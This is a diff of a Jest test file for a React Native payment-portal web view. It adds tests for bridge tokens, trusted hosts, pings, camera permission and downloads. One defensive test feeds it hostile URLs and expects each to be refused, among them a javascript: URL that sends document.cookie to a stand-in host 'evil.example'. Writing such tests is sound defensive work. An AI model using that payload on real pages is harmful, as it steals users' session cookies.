@@ -7,7 +7,7 @@ import {
   mountCount,
   resetMockWebViews,
 } from '../../jest/mocks/react-native-webview';
-import { parseBridgeMessage } from './bridge';
+import { bridgeScriptFor, parseBridgeMessage } from './bridge';
 import { certificateChallenge } from './certificateErrors';
 import { nativeEngineProps, type EngineOs } from './engineProps';
 import { ANDROID_STOP_SETTLE_MS } from './nativeController';
@@ -17,14 +17,21 @@ import type { PortalWebViewProps } from './types';
 import { createWebViewSettings } from './webViewSettings';
 import { fakeHooks, type FakeHooks } from './testing/fakeHooks';
 
+let mockTokens = 0;
 jest.mock('./bridge', () => ({
-  BRIDGE_SCRIPT: '/* bridge */',
+  createBridgeToken: jest.fn(() => `token-${++mockTokens}`),
+  bridgeScriptFor: jest.fn((token: string) => `/* bridge ${token} */`),
   parseBridgeMessage: jest.fn(() => null),
 }));
 jest.mock('./certificateErrors', () => ({ certificateChallenge: jest.fn(() => null) }));
 jest.mock('./engineProps', () => ({ nativeEngineProps: jest.fn(() => ({ cacheEnabled: true })) }));
 
 const PORTAL = 'https://karvelo.com/';
+const TRUSTED_HOSTS = {
+  portalHost: 'karvelo.com',
+  secondaryHost: 'karvelo.in',
+  gatewayDomain: 'razorpay.com',
+};
 
 function mount(os: EngineOs, overrides: Partial<FakeHooks> = {}) {
   const h = { ...fakeHooks(), ...overrides };
@@ -37,6 +44,7 @@ function mount(os: EngineOs, overrides: Partial<FakeHooks> = {}) {
     settings,
     initialUrl: PORTAL,
     refreshController,
+    trustedHosts: TRUSTED_HOSTS,
   });
   const view = render(<NativePortalWebView os={os} {...props()} />);
   const engine = () => currentWebView()!;
@@ -49,6 +57,7 @@ const controllerOf = (h: FakeHooks) => h.onCreated.mock.calls[0][0];
 beforeEach(() => {
   resetMockWebViews();
   jest.mocked(parseBridgeMessage).mockReset().mockReturnValue(null);
+  jest.mocked(bridgeScriptFor).mockClear();
   jest.mocked(certificateChallenge).mockReset().mockReturnValue(null);
 });
 
@@ -58,9 +67,14 @@ describe.each<EngineOs>(['android', 'ios'])('on %s', (os) => {
       const { h, engine, view, props, settings } = mount(os);
       expect(engine().props.source).toEqual({ uri: PORTAL });
       expect(engine().props.originWhitelist).toEqual(['*']);
-      expect(engine().props.injectedJavaScriptBeforeContentLoaded).toBe('/* bridge */');
       expect(engine().props.cacheEnabled).toBe(true);
-      expect(nativeEngineProps).toHaveBeenCalledWith(settings, os);
+      // The bridge is made once, for this web view's own token and the trusted hosts; only
+      // Android's photo fields wait for the camera permission.
+      const token = `token-${mockTokens}`;
+      expect(bridgeScriptFor).toHaveBeenCalledWith(token, TRUSTED_HOSTS, {
+        askCamera: os === 'android',
+      });
+      expect(nativeEngineProps).toHaveBeenCalledWith(settings, os, `/* bridge ${token} */`);
       view.rerender(<NativePortalWebView os={os} {...props({ onLoadStart: jest.fn() })} />);
       expect(mountCount).toBe(1);
       expect(h.onCreated).toHaveBeenCalledTimes(1);
@@ -97,6 +111,19 @@ describe.each<EngineOs>(['android', 'ios'])('on %s', (os) => {
         },
       });
       expect(assigned).toEqual([tricky]);
+    });
+
+    it.each([
+      'javascript:fetch("//evil.example/?"+document.cookie)//karvelo.com/payment',
+      'JavaScript:alert(1)',
+      'data:text/html,<h1>bank</h1>',
+      'blob:https://karvelo.com/0b7e',
+      'file:///sdcard/checkout.html',
+      'about:blank#payment',
+    ])('loads only web URLs: refuses %j and touches no page', async (url) => {
+      const { h, engine } = mount(os);
+      await expect(controllerOf(h).loadUrl({ url })).rejects.toThrow(/Only web pages/);
+      expect(engine().injectJavaScript).not.toHaveBeenCalled();
     });
 
     it('once destroyed, its controller answers no and ignores the rest, and late events drop', async () => {
@@ -195,12 +222,83 @@ describe.each<EngineOs>(['android', 'ios'])('on %s', (os) => {
         'onLoadError',
         [{ url: PORTAL + 'a.png', isForMainFrame: false }, { description: 'img' }],
       ],
+      [
+        'download',
+        { kind: 'download', name: 'r.txt', type: 'text/plain', size: 3, base64: 'YWJj' },
+        'onPageFile',
+        [{ name: 'r.txt', type: 'text/plain', size: 3, base64: 'YWJj' }],
+      ],
+      [
+        'download',
+        { kind: 'download', name: 'big.mp4', type: 'video/mp4', size: 3e7 },
+        'onPageFile',
+        [{ name: 'big.mp4', type: 'video/mp4', size: 3e7 }],
+      ],
     ] as const)('a bridge %s message goes to its hook', (_kind, message, hook, args) => {
       const { h, fire } = mount(os);
       jest.mocked(parseBridgeMessage).mockReturnValueOnce(message as never);
       fire('onMessage', { nativeEvent: { data: '{"any":"thing"}' } });
-      expect(parseBridgeMessage).toHaveBeenCalledWith('{"any":"thing"}');
+      expect(parseBridgeMessage).toHaveBeenCalledWith('{"any":"thing"}', `token-${mockTokens}`);
       expect(h[hook]).toHaveBeenCalledWith(...args);
+    });
+
+    describe('the ping', () => {
+      beforeEach(() => jest.useFakeTimers());
+      afterEach(() => jest.useRealTimers());
+
+      const pingId = (engine: { injectJavaScript: jest.Mock }) =>
+        Number(/__karveloPing\((\d+)\)/.exec(engine.injectJavaScript.mock.calls.at(-1)[0])![1]);
+
+      it('is answered true when the page posts its pong in time', async () => {
+        const { h, fire, engine } = mount(os);
+        const answer = h.onCreated.mock.calls[0][0].ping(1000);
+        jest.mocked(parseBridgeMessage).mockReturnValueOnce({
+          kind: 'pong',
+          id: pingId(engine()),
+        } as never);
+        fire('onMessage', { nativeEvent: { data: 'pong' } });
+        await expect(answer).resolves.toBe(true);
+      });
+
+      it('is answered false after the time when the page is dead, or answers another ping', async () => {
+        const { h, fire, engine } = mount(os);
+        const answer = h.onCreated.mock.calls[0][0].ping(1000);
+        jest.mocked(parseBridgeMessage).mockReturnValueOnce({
+          kind: 'pong',
+          id: pingId(engine()) + 1,
+        } as never);
+        fire('onMessage', { nativeEvent: { data: 'pong' } });
+        act(() => jest.advanceTimersByTime(999));
+        let settled = false;
+        void answer.then(() => (settled = true));
+        await Promise.resolve();
+        expect(settled).toBe(false);
+        act(() => jest.advanceTimersByTime(1));
+        await expect(answer).resolves.toBe(false);
+      });
+
+      it('is answered false at once when the web view is gone', async () => {
+        const { h, view } = mount(os);
+        const controller = h.onCreated.mock.calls[0][0];
+        const pending = controller.ping(1000);
+        view.unmount();
+        await expect(pending).resolves.toBe(false);
+        await expect(controller.ping(1000)).resolves.toBe(false);
+      });
+    });
+
+    it('a camera request taps the field again only once the camera may be used', async () => {
+      const { h, fire, engine } = mount(os);
+      h.onCameraRequest.mockResolvedValueOnce(false).mockResolvedValueOnce(true);
+      jest.mocked(parseBridgeMessage).mockReturnValue({ kind: 'camera' } as never);
+      fire('onMessage', { nativeEvent: { data: 'camera' } });
+      await act(async () => undefined);
+      expect(engine().injectJavaScript).not.toHaveBeenCalled();
+      fire('onMessage', { nativeEvent: { data: 'camera' } });
+      await act(async () => undefined);
+      expect(engine().injectJavaScript).toHaveBeenCalledWith(
+        expect.stringContaining('__karveloCameraReady()'),
+      );
     });
 
     it('messages that are not ours are ignored', () => {
@@ -225,7 +323,20 @@ describe.each<EngineOs>(['android', 'ios'])('on %s', (os) => {
         isTopFrame: true,
       });
       expect(result).toBe(expected);
-      expect(h.onNavigationDecision).toHaveBeenCalledWith({ url: PORTAL + 'next' });
+      expect(h.onNavigationDecision).toHaveBeenCalledWith({
+        url: PORTAL + 'next',
+        isTopFrame: true,
+      });
+    });
+
+    it.each([
+      [{ isTopFrame: false }, { isTopFrame: false }],
+      [{}, {}],
+      [{ isTopFrame: 'no' }, {}],
+    ])('passes the engine’s frame flag %j on as %j', (flag, passed) => {
+      const { h, engine } = mount(os);
+      engine().props.onShouldStartLoadWithRequest({ url: PORTAL, ...flag });
+      expect(h.onNavigationDecision).toHaveBeenCalledWith({ url: PORTAL, ...passed });
     });
 
     it('a new-window request goes to the new-window hook with this controller', () => {
@@ -324,10 +435,9 @@ describe('android specifics', () => {
 });
 
 describe('ios specifics', () => {
-  it('uses the engine pull-to-refresh and injects the bridge into frames too', () => {
+  it('uses the engine pull-to-refresh', () => {
     const { engine, view } = mount('ios');
     expect(engine().props.pullToRefreshEnabled).toBe(true);
-    expect(engine().props.injectedJavaScriptBeforeContentLoadedForMainFrameOnly).toBe(false);
     expect(view.UNSAFE_queryByType(RefreshControl)).toBeNull();
   });
 
@@ -335,5 +445,18 @@ describe('ios specifics', () => {
     const { h, fire } = mount('ios');
     fire('onLoad', { nativeEvent: { url: PORTAL } });
     expect(h.onLoadStop).toHaveBeenCalledWith(PORTAL);
+  });
+
+  it('hands an attachment WebKit reports to the download hook', () => {
+    const { h, fire } = mount('ios');
+    fire('onFileDownload', { nativeEvent: { downloadUrl: PORTAL + 'receipt.pdf' } });
+    expect(h.onDownload).toHaveBeenCalledWith({ url: PORTAL + 'receipt.pdf' });
+  });
+});
+
+describe('downloads on android', () => {
+  it("leaves http(s) downloads to the library's download manager", () => {
+    const { engine } = mount('android');
+    expect(engine().props.onFileDownload).toBeUndefined();
   });
 });
